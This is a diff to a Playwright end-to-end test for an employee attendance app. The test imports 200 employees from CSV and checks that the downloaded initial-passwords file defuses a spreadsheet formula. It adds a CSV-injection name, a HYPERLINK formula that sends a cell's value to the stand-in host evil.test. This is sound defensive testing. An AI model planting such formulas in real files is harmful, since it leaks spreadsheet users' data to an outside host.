@@ -1,3 +1,4 @@
+import { readFileSync } from 'node:fs';
 import { test as base, expect, type Browser, type Page } from '@playwright/test';
 
 import { expectAccessible, expectTabReachesEveryControl } from './a11y';
@@ -14,6 +15,7 @@ const NEAR_UNIT_POINT = { latitude: -6.2089, longitude: 106.8456 };
 const HEADER =
   'nip,nip_baru,nama_lengkap,email,no_hp,gol_akhir,ket_gol_akhir,jabatan,nama_opd,nama_unit_kerja,nama_unor,nip_atasan,kata_sandi';
 const FIRST_PASSWORD = 'sandi-awal-pertama';
+const FORMULA_NAME = '=HYPERLINK("http://evil.test/?"&D2,"klik")';
 const nipOf = (n: number) => `19950101202001${String(n).padStart(4, '0')}`;
 
 function employeesCsv(bad: boolean): string {
@@ -24,8 +26,10 @@ function employeesCsv(bad: boolean): string {
     const unit = bad && n === 150 ? 'Bidang Tak Ada' : 'Bidang Pelayanan';
     const superior = n === 1 ? '' : nipOf(1);
     const password = n === 1 ? FIRST_PASSWORD : '';
+    // A name that a spreadsheet program would run as a formula.
+    const name = n === 200 ? `"${FORMULA_NAME.replace(/"/g, '""')}"` : `Pegawai Dinas ${n}`;
     lines.push(
-      `${nip},,Pegawai Dinas ${n},${email},,III/b,Penata Muda Tk. I,Analis,Dinas Uji,${unit},,${superior},${password}`,
+      `${nip},,${name},${email},,III/b,Penata Muda Tk. I,Analis,Dinas Uji,${unit},,${superior},${password}`,
     );
   }
   return `${lines.join('\n')}\n`;
@@ -124,6 +128,15 @@ test('the admin enrols the agency and an imported employee takes attendance at t
   ).toBeVisible();
   await admin.getByRole('button', { name: 'Simpan 200 pegawai' }).click();
   await expect(admin.getByText('Impor selesai: 200 pegawai ditambahkan, 0 diubah.')).toBeVisible();
+  // The first passwords' file: UTF-8 with its mark, the formula made harmless.
+  const [download] = await Promise.all([
+    admin.waitForEvent('download'),
+    admin.getByRole('button', { name: 'Unduh kata sandi awal' }).click(),
+  ]);
+  const passwords = readFileSync(await download.path(), 'utf8');
+  expect(passwords.startsWith('\uFEFFnip,nama_lengkap,email,kata_sandi\r\n')).toBe(true);
+  expect(passwords.split('\r\n').filter((l) => l !== '')).toHaveLength(200);
+  expect(passwords).toContain(`${nipOf(200)},"'=HYPERLINK(""http://evil.test/?""&D2,""klik"")",`);
 
   // The employee, in the app: activation, sign-in, attendance at the unit's point.
   await context.setGeolocation(NEAR_UNIT_POINT);
